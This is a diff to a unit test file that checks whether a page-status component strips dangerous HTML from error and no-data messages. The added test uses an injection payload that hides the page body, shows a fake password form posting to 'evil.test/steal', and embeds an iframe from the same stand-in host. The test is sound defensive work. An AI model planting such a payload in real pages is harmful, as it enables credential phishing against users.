@@ -146,6 +146,23 @@ describe('PageStatusComponent', () => {
   });
 
   it.each([
+    ['errorMsg', PageStatus.ERROR],
+    ['noDataMsg', PageStatus.COMPLETE_NODATA],
+  ])('drops styles, form controls and frames from %s', (input, status) => {
+    set({
+      status,
+      [input]:
+        'Sign in <b>again</b><style>body { display: none }</style>' +
+        '<form action="https://evil.test/steal"><input type="password" name="pw"></form>' +
+        '<iframe src="https://evil.test/frame"></iframe>',
+    });
+    const el = host().querySelector('.page-status-text')!;
+    expect(el.querySelector('b')?.textContent).toBe('again');
+    expect(el.querySelector('style, form, input, iframe')).toBeNull();
+    expect(el.textContent).not.toContain('display: none');
+  });
+
+  it.each([
     ['loadingMsg', PageStatus.LOADING],
     ['offlineMsg', PageStatus.OFFLINE],
     ['messageMsg', PageStatus.MESSAGE],
